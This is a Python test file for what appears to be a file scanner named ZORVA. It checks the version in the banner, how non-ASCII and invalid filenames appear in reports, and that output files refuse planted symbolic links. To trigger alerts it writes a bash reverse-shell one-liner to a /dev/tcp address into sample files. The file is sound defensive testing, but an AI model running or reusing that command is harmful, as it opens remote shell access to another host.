"""What a responder reads and where it lands: the version in the start
banner, reported paths that name the real file (UTF-8 kept, invalid bytes
escaped), and output files that are never written through a planted
symbolic link."""
import json
import os
import re
import shutil
import sys
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from zorvatest import CORE, SOURCE, ScanTestCase  # noqa: E402

REVSHELL = b"bash -i >& /dev/tcp/203.0.113.9/4444 0>&1\n"


def project_version():
    with open(os.path.join(SOURCE, "CMakeLists.txt")) as f:
        return re.search(r"project\(zorva VERSION ([0-9.]+)", f.read()).group(1)


class Banner(ScanTestCase):
    def test_scan_banner_shows_the_version(self):
        os.makedirs(os.path.join(self.tmp, "empty"))
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", os.path.join(self.tmp, "empty"))
        self.assertEqual(r.returncode, 0)
        out = r.stdout.decode("utf-8", "replace")
        line = next(l for l in out.splitlines() if "ZORVA Version:" in l)
        self.assertEqual(line.split("ZORVA Version:")[1].strip(), project_version())


class ReportedPaths(ScanTestCase):
    """Files with non-ASCII names are reported under names that find them."""

    def setUp(self):
        super().setUp()
        self.tree = os.path.join(self.tmp.encode(), b"tree")
        os.makedirs(self.tree)
        self.names = {
            "utf8": b"caf\xc3\xa9-\xe6\x97\xa5\xe6\x9c\xac.sh",  # café-日本.sh
            "invalid": b"bad\xff\xfe.sh",
            "control": b"tab\there.sh",
        }
        for name in self.names.values():
            with open(os.path.join(self.tree, name), "wb") as f:
                f.write(REVSHELL)

    def reported(self, events):
        return {e["file"] for e in events if e.get("module") == "Filescan" and e.get("level") == "Alert"}

    def test_text_json_and_csv_name_the_real_file(self):
        tree = self.tree.decode("utf-8")
        want = {
            "utf8": os.path.join(tree, "caf\u00e9-\u65e5\u672c.sh"),
            "invalid": os.path.join(tree, "bad\\xff\\xfe.sh"),
            "control": os.path.join(tree, "tabhere.sh"),
        }
        # JSON lines: valid JSON, decoded paths as above.
        r = self.scan("--nodoublecheck", "-a", "FileScan", "--json-file", "-p", tree)
        self.assertEqual(r.returncode, 0, r.stdout[-2000:])
        with open(self.log, "rb") as f:
            raw = f.read()
        raw.decode("utf-8")  # valid UTF-8 throughout
        events = [json.loads(l) for l in raw.decode("utf-8").splitlines() if l.strip()]
        # JSON keeps a control character as an escape, so the decoded name is exact.
        exact = dict(want, control=os.path.join(tree, "tab\there.sh"))
        self.assertEqual(self.reported(events), set(exact.values()))
        # Text lines and the CSV list carry the same text.
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", tree)
        self.assertEqual(r.returncode, 0)
        lines = [l for l in self.log_lines() if " ZORVA: Alert: MODULE: Filescan " in l]
        files = {re.search(r" FILE: (.*?) SCORE: ", l).group(1) for l in lines}
        self.assertEqual(files, set(want.values()))
        with open(self.csv, encoding="utf-8") as f:
            csv_files = {l.rstrip("\n").split(",")[1] for l in f}
        self.assertEqual(csv_files, set(want.values()))
        # The UTF-8 name is the file itself.
        self.assertTrue(os.path.exists(want["utf8"]))


class PlantedLinks(ScanTestCase):
    """Output names planted as symbolic links by someone who can write the folder."""

    def setUp(self):
        super().setUp()
        self.tree = os.path.join(self.tmp, "tree")
        os.makedirs(self.tree)
        with open(os.path.join(self.tree, "x.sh"), "wb") as f:
            f.write(REVSHELL)
        self.victim = os.path.join(self.tmp, "victim")
        with open(self.victim, "w") as f:
            f.write("precious\n")

    def victim_text(self):
        with open(self.victim) as f:
            return f.read()

    def run_scan(self, *extra):
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", self.tree, *extra)
        return r, r.stdout.decode("utf-8", "replace") + r.stderr.decode("utf-8", "replace")

    def test_log_and_csv_links_are_refused(self):
        for link in (self.log, self.csv):
            with self.subTest(link=os.path.basename(link)):
                for p in (self.log, self.csv):
                    if os.path.lexists(p):
                        os.remove(p)
                os.symlink(self.victim, link)
                r, out = self.run_scan()
                # A named output that cannot be used ends the run before the scan.
                self.assertEqual(r.returncode, 2, out[-2000:])
                self.assertEqual(self.victim_text(), "precious\n")
                self.assertTrue(os.path.islink(link))
                self.assertRegex(out, r"Cannot initialize (log|csv) file %s: it is a symbolic link"
                                 % re.escape(link))

    def test_plaintext_intermediates_are_created_new(self):
        # A planted .raw link, and a .raw file prepared by someone else: the
        # plaintext goes into neither.
        os.symlink(self.victim, self.csv + ".raw")
        prepared = self.log + ".raw"
        with open(prepared, "w") as f:
            f.write("prepared\n")
        os.chmod(prepared, 0o644)
        r, out = self.run_scan("--encrypt")
        self.assertEqual(r.returncode, 2, out[-2000:])
        self.assertEqual(self.victim_text(), "precious\n")
        with open(prepared) as f:
            self.assertEqual(f.read(), "prepared\n")
        self.assertIn("Cannot initialize csv file %s.raw: it is a symbolic link" % self.csv, out)
        self.assertIn("Cannot initialize log file %s.raw: it exists already" % self.log, out)

    def test_sealed_result_link_is_refused(self):
        os.symlink(self.victim, self.log)
        r, out = self.run_scan("--encrypt", "--nocsv")
        self.assertEqual(self.victim_text(), "precious\n")
        self.assertTrue(os.path.islink(self.log))
        self.assertIn("could not encrypt logfile", out)
        self.assertIn("it is a symbolic link", out)
        # The results are not lost: the plaintext stays.
        self.assertTrue(os.path.exists(self.log + ".raw"))


if __name__ == "__main__":
    unittest.main()
